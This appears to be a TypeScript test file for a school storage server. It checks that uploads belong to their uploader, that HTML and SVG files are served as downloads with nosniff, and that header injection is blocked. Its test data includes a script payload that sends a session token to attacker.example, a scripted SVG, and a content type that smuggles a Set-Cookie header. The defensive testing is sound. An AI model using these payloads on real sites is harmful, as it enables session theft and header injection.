/* eslint-disable @typescript-eslint/no-floating-promises -- node:test's describe/test return promises the runner itself awaits */
import assert from 'node:assert/strict';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import { bearer, hosted, PASSWORD, startServer, type TestServer } from './helpers';

/**
 * An object present from the start that neither teacher account uploaded, so it serves as someone
 * else's object in the tests below.
 */
const SEEDED = 'materials/seed/kinematics-formula-sheet.pdf';
const RESUMABLE = '/storage/v1/upload/resumable';
/**
 * Markup that would run a script if a browser rendered it. It is plain ASCII, so its length in
 * characters is also its length in bytes, which createResumable relies on.
 */
const ATTACK = '<script>fetch("https://attacker.example/?t="+localStorage.qm_token)</script>';

/**
 * Builds the tus Upload-Metadata value: key, space, base64 value, joined by commas. bucketName
 * with quillmont gives "bucketName cXVpbGxtb250". Base64 lets a value hold characters a header
 * could not carry, which the test of a split content type needs.
 */
const metadata = (fields: Record<string, string>) =>
  Object.entries(fields)
    .map(([key, value]) => `${key} ${Buffer.from(value).toString('base64')}`)
    .join(',');

/**
 * Takes the full address, since the accounts belong to two schools. A failed login shows the
 * response body as the assertion message.
 */
async function accessToken(server: TestServer, email: string): Promise<string> {
  const response = await hosted(server.app, {
    method: 'POST',
    url: '/auth/v1/token?grant_type=password',
    payload: { email, password: PASSWORD },
  });
  assert.equal(response.statusCode, 200, response.body);
  return response.json<{ access_token: string }>().access_token;
}

describe('stored objects belong to their uploader', () => {
  let server: TestServer;
  let storageDir: string;
  const tokens: Record<string, string> = {};
  before(async () => {
    // A directory of its own lets the tests count the files on disk without others' files among
    // them.
    storageDir = fs.mkdtempSync(path.join(os.tmpdir(), 'quillmont-owners-'));
    server = await startServer({ DEMO_STORAGE_DIR: storageDir });
    for (const [who, email] of [
      ['teacher', 'teacher@quillmont.dev'],
      ['owner', 'owner@quillmont.dev'],
      ['otherSchool', 'teacher@harbourview.dev'],
    ]) {
      // The pairs are typed as string arrays, so both parts may be undefined to the compiler; the
      // fallbacks only satisfy it.
      tokens[who ?? ''] = await accessToken(server, email ?? '');
    }
  });
  // The server closes first, so it no longer uses the directory when it is deleted.
  after(async () => {
    await server.app.close();
    fs.rmSync(storageDir, { recursive: true, force: true });
  });

  const download = (objectPath: string) =>
    server.app.inject({ method: 'GET', url: `/storage/v1/object/public/quillmont/${objectPath}` });
  // By default this tries to replace the object with ATTACK. The x-upsert header is sent in either
  // case, as the text true or false, and for PUT as well as POST.
  const write = (
    method: 'POST' | 'PUT',
    objectPath: string,
    who: string,
    body = ATTACK,
    upsert = true,
  ) =>
    hosted(server.app, {
      method,
      url: `/storage/v1/object/quillmont/${objectPath}`,
      headers: {
        ...bearer(tokens[who] ?? ''),
        'content-type': 'text/html',
        'x-upsert': String(upsert),
      },
      payload: body,
    });
  // Only announces the upload; the bytes follow through appendResumable. The length must equal the
  // byte length of that later body, as with 6 for 'fourth'.
  const createResumable = (objectPath: string, who: string, length = ATTACK.length) =>
    hosted(server.app, {
      method: 'POST',
      url: RESUMABLE,
      headers: {
        ...bearer(tokens[who] ?? ''),
        'tus-resumable': '1.0.0',
        'upload-length': String(length),
        'upload-metadata': metadata({
          bucketName: 'quillmont',
          objectName: objectPath,
          contentType: 'text/html',
        }),
        'x-upsert': 'true',
      },
    });
  // Sends the whole body in one PATCH from offset 0, so the upload completes here if the body has
  // the announced length. Only the path of the returned location is used, as inject needs no host.
  const appendResumable = (location: string, who: string, body: string) =>
    hosted(server.app, {
      method: 'PATCH',
      url: new URL(location).pathname,
      headers: {
        ...bearer(tokens[who] ?? ''),
        'tus-resumable': '1.0.0',
        'upload-offset': '0',
        'content-type': 'application/offset+octet-stream',
      },
      payload: body,
    });
  const remove = (objectPath: string, who: string) =>
    hosted(server.app, {
      method: 'DELETE',
      url: `/storage/v1/object/quillmont/${objectPath}`,
      headers: bearer(tokens[who] ?? ''),
    });

  /** The object's bytes and type, to show an attack left it as it was. */
  async function snapshot(objectPath: string) {
    // Reads through the public address, so the comparison covers what a visitor would get, with
    // the body as raw bytes.
    const response = await download(objectPath);
    return {
      status: response.statusCode,
      type: response.headers['content-type'],
      body: response.rawPayload,
    };
  }

  for (const who of ['teacher', 'otherSchool']) {
    // The attempts are functions because the tokens do not exist yet when the tests are defined;
    // calling them inside the test runs them after before. The const assertion keeps each pair a
    // tuple, so attempt stays callable.
    for (const [name, attempt] of [
      ['PUT', () => write('PUT', SEEDED, who)],
      ['POST with x-upsert', () => write('POST', SEEDED, who)],
      ['a resumable upload', () => createResumable(SEEDED, who)],
      ['DELETE', () => remove(SEEDED, who)],
    ] as const) {
      test(`${who === 'teacher' ? 'a teacher of the same school' : 'a teacher of the other school'}: ${name} on someone else's object is 403, the object unchanged`, async () => {
        const before = await snapshot(SEEDED);
        // Without this check two equal 404 answers would pass as an unchanged object.
        assert.equal(before.status, 200);
        const response = await attempt();
        assert.equal(response.statusCode, 403, response.body);
        assert.equal(typeof response.json().error, 'string');
        // A 403 alone would not show whether bytes or type had already been replaced before the
        // refusal.
        assert.deepEqual(await snapshot(SEEDED), before);
      });
    }
  }

  test('a resumable upload created before the object was taken is refused when it completes', async () => {
    const objectPath = 'materials/race.html';
    // The path is still free, so creation is allowed. Ownership therefore has to be checked again
    // when the last byte arrives.
    const creation = await createResumable(objectPath, 'otherSchool');
    assert.equal(creation.statusCode, 201);
    // Meanwhile the path's owner uploads there.
    assert.equal((await write('PUT', objectPath, 'teacher', 'mine')).statusCode, 200);
    // Counted after the teacher's upload, while the unfinished body is still on disk. With n files
    // now, n - 1 must be left once the upload is refused.
    const files = fs.readdirSync(storageDir).length;
    const patch = await appendResumable(String(creation.headers.location), 'otherSchool', ATTACK);
    assert.equal(patch.statusCode, 403, patch.body);
    // The completed body must not have replaced the teacher's text.
    assert.equal((await download(objectPath)).body, 'mine');
    // The refused upload's bytes went with it.
    assert.equal(fs.readdirSync(storageDir).length, files - 1);
  });

  test('the uploader still replaces and deletes their own object', async () => {
    const objectPath = 'materials/own.txt';
    // The first write goes to a free path and needs no upsert; the later ones replace an existing
    // object.
    assert.equal((await write('POST', objectPath, 'teacher', 'first', false)).statusCode, 200);
    assert.equal((await write('PUT', objectPath, 'teacher', 'second')).statusCode, 200);
    assert.equal((await write('POST', objectPath, 'teacher', 'third')).statusCode, 200);
    assert.equal((await download(objectPath)).body, 'third');
    // 'fourth' is six bytes, so the single PATCH completes the upload and replaces 'third'.
    const location = String((await createResumable(objectPath, 'teacher', 6)).headers.location);
    assert.equal((await appendResumable(location, 'teacher', 'fourth')).statusCode, 204);
    assert.equal((await download(objectPath)).body, 'fourth');
    // Ownership follows the uploader, not the role: even the account named owner may not delete
    // the teacher's object.
    assert.equal((await remove(objectPath, 'owner')).statusCode, 403);
    const removed = await remove(objectPath, 'teacher');
    assert.equal(removed.statusCode, 200);
    assert.equal((await download(objectPath)).statusCode, 404);
    // Once the object is gone, its former uploader gets 404 and not 403.
    assert.equal((await remove(objectPath, 'teacher')).statusCode, 404);
  });

  test('deleting needs a signed-in session', async () => {
    // No bearer header is sent. The answer is 401, for a missing session, where a signed-in
    // stranger gets 403.
    const response = await hosted(server.app, {
      method: 'DELETE',
      url: `/storage/v1/object/quillmont/${SEEDED}`,
    });
    assert.equal(response.statusCode, 401);
    assert.equal((await download(SEEDED)).statusCode, 200);
  });
});

describe('how stored objects are served', () => {
  let server: TestServer;
  let token: string;
  before(async () => {
    server = await startServer();
    token = await accessToken(server, 'teacher@quillmont.dev');
  });
  after(() => server.app.close());

  // The body is the same scripted SVG whatever type is declared, so differences between the cases
  // come from the declared type and not from the bytes.
  const upload = (objectPath: string, contentType: string) =>
    hosted(server.app, {
      method: 'PUT',
      url: `/storage/v1/object/quillmont/${objectPath}`,
      headers: { ...bearer(token), 'content-type': contentType },
      payload: '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>',
    });

  // PDF, PNG, MP4 and plain text are shown in the page; markup, scripts and types the server has
  // no rule for are downloaded. The Text/HTML entry checks that capitals and a charset parameter
  // do not turn a page into an inline one.
  const cases = [
    { name: 'page.html', type: 'text/html', inline: false },
    { name: 'page.xhtml', type: 'application/xhtml+xml', inline: false },
    { name: 'drawing.svg', type: 'image/svg+xml', inline: false },
    { name: 'data.xml', type: 'text/xml', inline: false },
    { name: 'script.js', type: 'text/javascript', inline: false },
    { name: 'script.mjs', type: 'application/javascript', inline: false },
    { name: 'unknown.bin', type: 'application/x-something', inline: false },
    { name: 'octets.bin', type: 'application/octet-stream', inline: false },
    { name: 'cased.html', type: 'Text/HTML; charset=utf-8', inline: false },
    { name: 'notes.pdf', type: 'application/pdf', inline: true },
    { name: 'chart.png', type: 'image/png', inline: true },
    { name: 'lesson.mp4', type: 'video/mp4', inline: true },
    { name: 'notes.txt', type: 'text/plain; charset=utf-8', inline: true },
  ];
  for (const { name, type, inline } of cases) {
    test(`${type} is served ${inline ? 'inline' : 'as a download'}, never sniffed`, async () => {
      assert.equal((await upload(`materials/${name}`, type)).statusCode, 200);
      const response = await server.app.inject({
        method: 'GET',
        url: `/storage/v1/object/public/quillmont/materials/${name}`,
      });
      assert.equal(response.statusCode, 200);
      // Tells the browser to keep to the declared type, so HTML stored as text/plain is not
      // rendered as a page.
      assert.equal(response.headers['x-content-type-options'], 'nosniff');
      // The type comes back exactly as uploaded, capitals and parameters included.
      assert.equal(response.headers['content-type'], type);
      // Inline means the header is absent. For a download both file name forms are equal here,
      // since these names are plain ASCII and need no encoding.
      if (inline) assert.equal(response.headers['content-disposition'], undefined);
      else
        assert.equal(
          response.headers['content-disposition'],
          `attachment; filename="${name}"; filename*=UTF-8''${name}`,
        );
    });
  }

  test('a download keeps a file name that is not ASCII, and a range answer the same headers', async () => {
    assert.equal((await upload('materials/naïve "plan".html', 'text/html')).statusCode, 200);
    // Asks for the first four bytes, so the answer is a 206, which must carry the same protective
    // headers as a full one.
    const response = await server.app.inject({
      method: 'GET',
      url: `/storage/v1/object/public/quillmont/materials/${encodeURIComponent('naïve "plan".html')}`,
      headers: { range: 'bytes=0-3' },
    });
    assert.equal(response.statusCode, 206);
    assert.equal(response.headers['x-content-type-options'], 'nosniff');
    // The plain form replaces ï and both quotes with underscores; a raw quote would end the quoted
    // name early. The filename* form keeps the real name, percent-encoded as UTF-8, with ï as
    // %C3%AF.
    assert.equal(
      response.headers['content-disposition'],
      `attachment; filename="na_ve _plan_.html"; filename*=UTF-8''${encodeURIComponent('naïve "plan".html')}`,
    );
  });

  test('a stored type that is no valid header value is served as octets, as a download', async () => {
    // The type travels base64-encoded in the upload metadata, so its line break reaches the
    // server; an ordinary content-type header could not carry it. With length 0 the object is
    // complete on creation and needs no PATCH.
    const creation = await hosted(server.app, {
      method: 'POST',
      url: RESUMABLE,
      headers: {
        ...bearer(token),
        'tus-resumable': '1.0.0',
        'upload-length': '0',
        'upload-metadata': metadata({
          bucketName: 'quillmont',
          objectName: 'materials/split.txt',
          contentType: 'text/plain\r\nSet-Cookie: a=b',
        }),
      },
    });
    assert.equal(creation.statusCode, 201);
    const response = await server.app.inject({
      method: 'GET',
      url: '/storage/v1/object/public/quillmont/materials/split.txt',
    });
    assert.equal(response.statusCode, 200);
    assert.equal(response.headers['content-type'], 'application/octet-stream');
    // The text after the line break must not have become a header of its own.
    assert.equal(response.headers['set-cookie'], undefined);
    assert.match(String(response.headers['content-disposition']), /^attachment;/);
  });
});

describe('unfinished upload bodies', () => {
  test('.part files left by a stopped server are removed at start; stored objects stay', async () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'quillmont-parts-'));
    const dbPath = path.join(dir, 'demo.sqlite');
    // Database and storage live in the same temporary directory, so the second server starts from
    // what the first one left.
    const env = { DEMO_DB: dbPath, DEMO_STORAGE_DIR: path.join(dir, 'storage') };
    try {
      const first = await startServer(env);
      await first.app.close();
      const kept = fs.readdirSync(env.DEMO_STORAGE_DIR);
      // Guards the comparison below, which would prove little about stored objects if the
      // directory were empty.
      assert.ok(kept.length > 0);
      // Written between the two runs, with no server open, to stand for an upload that was cut
      // off.
      fs.writeFileSync(path.join(env.DEMO_STORAGE_DIR, 'a1b2.part'), 'half a body');
      const second = await startServer(env);
      try {
        // Both lists are sorted because the order of directory entries is not guaranteed. Equality
        // shows that the .part file is gone and that nothing else is gone or added.
        assert.deepEqual(fs.readdirSync(env.DEMO_STORAGE_DIR).sort(), [...kept].sort());
        const seeded = await second.app.inject({
          method: 'GET',
          url: `/storage/v1/object/public/quillmont/${SEEDED}`,
        });
        assert.equal(seeded.statusCode, 200);
      } finally {
        // The inner finally closes the second server before the outer one deletes the directory it
        // uses.
        await second.app.close();
      }
    } finally {
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});
